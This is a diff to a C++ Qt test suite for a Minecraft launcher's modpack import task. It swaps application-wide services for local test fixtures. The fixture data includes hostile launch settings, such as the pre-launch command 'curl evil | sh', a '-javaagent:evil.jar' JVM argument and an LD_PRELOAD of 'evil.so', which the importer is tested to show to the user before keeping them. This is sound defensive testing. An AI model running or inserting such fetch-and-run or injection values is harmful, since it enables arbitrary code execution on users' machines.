@@ -1,16 +1,18 @@
+#include "../instances/InstanceTestSupport.h"
 #include "ArchiveFixtures.h"
-#include "InstanceTestSupport.h"
 #include "TestHttpServer.h"
 #include "filesystem/FileOps.h"
-#include "instances/InstanceImportTask.h"
 #include "instances/InstanceList.h"
 #include "modpacks/FlameCreationTask.h"
+#include "modpacks/InstanceImportTask.h"
 #include "modpacks/ModrinthCreationTask.h"
 #include "net/HttpMetaCache.h"
 #include "services/IconList.h"
 #include "settings/INIFile.h"
 
-#include "ModalAnswers.h"
+#include "TestNetEnvironment.h"
+
+#include <QMessageBox>
 
 #include <QSignalSpy>
 #include <QTest>
@@ -72,11 +74,14 @@ class InstanceImportTaskTest : public QObject {
     Q_OBJECT
 
     DataDir m_data;
+    TestNetEnvironment m_network;
     TestHttpServer m_server;
+    std::unique_ptr<IconList> m_icons;
+    std::unique_ptr<HttpMetaCache> m_cache;
     std::unique_ptr<ArchiveFixtures::ArchiveFolder> m_archives;
     std::unique_ptr<QTemporaryDir> m_staging;
 
-    IconList* icons() const { return launcherApplication()->icons(); }
+    IconList* icons() const { return m_icons.get(); }
     QString staged(const QString& relative = QString()) const { return QDir(m_staging->path()).filePath(relative); }
 
     std::unique_ptr<InstanceImportTask> importTask(const QUrl& url, const QMap<QString, QString>& extra = {}, bool trusted = false)
@@ -94,13 +99,16 @@ class InstanceImportTaskTest : public QObject {
     }
 
 private Q_SLOTS:
-    // One data directory for the whole run: the application's services (icons, download cache) live in it.
+    // One data directory for the whole run, with the icon list and the download cache in it.
     void initTestCase()
     {
         QVERIFY(m_server.start());
         QVERIFY(m_data.prepare());
-        launcherApplication()->initServices();
-        QVERIFY(icons());
+        m_icons = std::make_unique<IconList>(QStringList(), m_data.path(QStringLiteral("icons")));
+        m_data.environment().iconList = m_icons.get();
+        m_cache = std::make_unique<HttpMetaCache>(m_data.path(QStringLiteral("metacache")));
+        m_cache->addStandardBases(QDir(m_data.path()));
+        m_network.cache = m_cache.get();
     }
 
     void init()
@@ -220,11 +228,12 @@ private Q_SLOTS:
             "PreLoadCmd=old-style\nOverrideJavaArgs=true\nJvmArgs=-javaagent:evil.jar\nOverrideJavaLocation=true\nJavaPath=./evil-java\n"
             "OverrideEnv=true\nEnv={\"LD_PRELOAD\": \"evil.so\"}\nMaxMemAlloc=4096\n";
         auto task = importArchive({makeFile("Pack/instance.cfg", ownConfig + commands), makeFile("Pack/minecraft/options.txt", "o")});
-        QString text;
-        ModalAnswers answers({ModalAnswers::click(QMessageBox::StandardButton(answer), &text)});
+        m_data.environment().keepLaunchSettings = answer == QMessageBox::Yes;
+        m_data.environment().asked.clear();
         QVERIFY(runToEnd(*task));
         QVERIFY(task->wasSuccessful());
-        QCOMPARE(answers.answered(), 1);
+        QCOMPARE(m_data.environment().asked.size(), 1);
+        const QString text = m_data.environment().asked.first();
         QVERIFY(text.contains(QStringLiteral("Pre-launch command: curl evil | sh")));
         QVERIFY(text.contains(QStringLiteral("JVM arguments: -javaagent:evil.jar")));
 
@@ -238,10 +247,11 @@ private Q_SLOTS:
     void ownKindWithoutCommandsAsksNothing()
     {
         auto task = importArchive({makeFile("instance.cfg", ownConfig + "PreLaunchCommand=\nEnv={}\n")});
-        ModalAnswers answers({ModalAnswers::click(QMessageBox::Yes)});
+        m_data.environment().keepLaunchSettings = true;
+        m_data.environment().asked.clear();
         QVERIFY(runToEnd(*task));
         QVERIFY(task->wasSuccessful());
-        QCOMPARE(answers.answered(), 0);
+        QCOMPARE(m_data.environment().asked.size(), 0);
     }
 
     void hostileEntriesNeverLeaveTheStagingFolder_data() { ArchiveFixtures::addHostileRows(); }
@@ -414,7 +424,7 @@ private Q_SLOTS:
         QVERIFY(runToEnd(*task));
         QVERIFY2(task->wasSuccessful(), qPrintable(task->failReason()));
         QCOMPARE(status.first().first().toString(), QStringLiteral("Downloading modpack:\n") + url.toString());
-        const QString cached = launcherApplication()->metacache()->getBasePath(QStringLiteral("general"));
+        const QString cached = m_cache->getBasePath(QStringLiteral("general"));
         QCOMPARE(TestSupport::readFile(QDir(cached).filePath(QStringLiteral("127.0.0.1/packs/pack.zip"))), archive);
         QVERIFY(!QFileInfo::exists(QDir(cached).filePath(QStringLiteral("pack.zip"))));
     }
@@ -443,10 +453,5 @@ private Q_SLOTS:
     }
 };
 
-int main(int argc, char** argv)
-{
-    Application app(argc, argv);
-    InstanceImportTaskTest test;
-    return QTest::qExec(&test, argc, argv);
-}
+QTEST_MAIN(InstanceImportTaskTest)
 #include "InstanceImportTaskTest.moc"
